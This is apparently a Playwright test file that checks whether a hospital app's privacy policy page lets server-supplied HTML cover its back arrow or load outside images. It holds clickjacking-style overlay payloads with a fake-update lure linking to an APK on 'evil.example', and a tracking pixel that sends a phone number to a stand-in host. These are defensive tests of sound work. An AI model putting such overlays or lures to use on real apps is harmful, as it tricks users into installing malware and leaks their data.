/*
 * Feeds the privacy policy page with HTML of the test's own making and checks that it can neither
 * cover the title bar nor load pictures from other hosts. openPolicy replaces the hospital's
 * answer, then opens the page the way a user would. The payloads each place a link where the back
 * arrow is expected, and one generated test per payload taps that arrow. The last test does the
 * same for pictures, listening for the browser's own policy reports.
 */
import type { Page } from '@playwright/test'
import { currentPage, expect, openApp, recordSystemBrowser, systemBrowser, test } from './support'

/** Opens the privacy policy from the 我的 tab, with the hospital answering `html` as its text. */
async function openPolicy(page: Page, html: (titleBarMark: string) => string): Promise<void> {
  // Recording starts before the app opens, so that a link handed to the system browser at any
  // later moment is on the record.
  await recordSystemBrowser(page)
  await openApp(page, '/pages/pageUser/user')
  // The mark that the title bar's scoped style keys on, as a copy of it would carry.
  const mark = await page
    .locator('header.title-bar:visible')
    .evaluate((bar) => bar.getAttributeNames().find((name) => name.startsWith('data-v-')) ?? '')
  // The reply has to be in place before the button below asks for the policy. The text is wrapped
  // twice: result is itself a JSON string, whose str field holds the HTML.
  await page.route('**/Api/ServiceCommon/GetPrivacyPolicy', (route) =>
    route.fulfill({ json: { status: '1', result: JSON.stringify({ str: html(mark) }), errmsg: '' } }),
  )
  await currentPage(page).getByRole('button', { name: '隐私政策' }).click()
  await expect(currentPage(page)).toHaveAttribute('data-route', '/pages/staticPage/privacyinfo')
}

const lure = (text: string) => `<a href="https://evil.example/update.apk">${text}</a>`

/**
 * Pairs of a name, which completes the test title, and a function that builds the HTML. The
 * function gets the title bar's mark because that is known only once the app is running; just the
 * copied title bar uses it.
 */
const payloads: [string, (mark: string) => string][] = [
  [
    "Vant's overlay lifted by its custom property",
    () => `<div class="van-overlay" style="--van-overlay-z-index:99999">${lure('当前版本过低，请点击确定更新')}</div>`,
  ],
  [
    "Vant's fixed tab bar",
    () =>
      `<div class="van-tabbar van-tabbar--fixed" style="--van-tabbar-z-index:99999;top:0;height:100vh">${lure('首页')}</div>`,
  ],
  [
    "a copy of the title bar with its style's mark",
    (mark) => `<header class="title-bar" ${mark}>${lure('‹')}</header><div style="height:200vh">条款</div>`,
  ],
  [
    'a sheet over the whole screen',
    () =>
      '<div style="position:fixed;inset:0;z-index:2147483647;width:100vw;height:300vh;margin-top:-100vh;' +
      `transform:translateY(-44px);background:#80ccf1">${lure('返回')}</div>`,
  ],
]

// Playwright refuses two tests with the same title in a file, so a new payload needs a name of its
// own.
for (const [name, html] of payloads) {
  test(`server HTML stays in its box: under ${name} the back arrow takes the tap`, async ({ page }) => {
    await openPolicy(page, html)
    // Proves that the payload was really rendered with its link. Were it dropped altogether, the
    // tap below would reach the arrow without showing anything.
    await expect(currentPage(page).locator('.rich-text a')).toHaveCount(1)
    // Scrolled, where a sticky copy would lie over the real bar.
    await page.mouse.move(195, 600)
    // The wheel acts on whatever lies under the pointer, which is why the mouse is first moved
    // over the text.
    await page.mouse.wheel(0, 600)
    const arrow = currentPage(page).getByRole('button', { name: '返回' })
    const box = await arrow.boundingBox()
    expect(box).not.toBeNull()
    // The middle of the arrow: a box at x 10 with a width of 24 gives 22.
    const [x, y] = [box!.x + box!.width / 2, box!.y + box!.height / 2]
    // Asks the browser which element lies topmost at that point. closest also accepts a child of
    // the button, such as its icon.
    const onArrow = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('[aria-label="返回"]') !== null,
      [x, y],
    )
    expect(onArrow).toBe(true)
    // A raw tap goes to the coordinates, whatever lies there, while a locator's click would first
    // wait for the arrow to be uncovered. It needs a browser context with touch enabled.
    await page.touchscreen.tap(x, y)
    await expect(currentPage(page)).toHaveAttribute('data-route', '/pages/pageUser/user')
    // The tap must have gone back and must not have followed the payload's link as well.
    expect(await systemBrowser(page)).toEqual([])
  })
}

test("a picture in server HTML from outside the hospital's hosts loads nothing", async ({ page }) => {
  const tracker = 'http://tracker.example.org/pixel.gif?u=13800138000'
  // Were the tracker's host reached, it would answer with a picture.
  const asked: string[] = []
  // Each request that gets through is noted, and the real picture sent back keeps a network error
  // from passing for a block.
  await page.route('http://tracker.example.org/**', (route) => {
    asked.push(route.request().url())
    return route.fulfill({ path: 'public/favicon.png' })
  })
  // Must be registered before openPolicy loads the app, since an init script runs only in
  // documents opened after it. The listener and the window property share one array, which the
  // test reads later.
  await page.addInitScript(() => {
    const blocked: string[] = []
    ;(window as unknown as { blocked: string[] }).blocked = blocked
    document.addEventListener('securitypolicyviolation', (event) => blocked.push(event.blockedURI))
  })
  // The order of the two pictures matters: the outside one comes first, so nth(1) below is the
  // app's own.
  await openPolicy(page, () => `<p>隐私政策</p><img src="${tracker}" width="1" height="1"><img src="/favicon.png">`)
  // The violation is reported some time after the page is drawn, hence the polling. Only once the
  // block is on record does the empty request list below prove anything.
  await expect.poll(() => page.evaluate(() => (window as unknown as { blocked: string[] }).blocked)).toContain(tracker)
  expect(asked).toEqual([])
  // The app's own picture still shows.
  await expect
    .poll(() =>
      currentPage(page)
        .locator('.rich-text img')
        .nth(1)
        .evaluate((img) => (img as HTMLImageElement).naturalWidth),
    )
    .toBeGreaterThan(0)
})
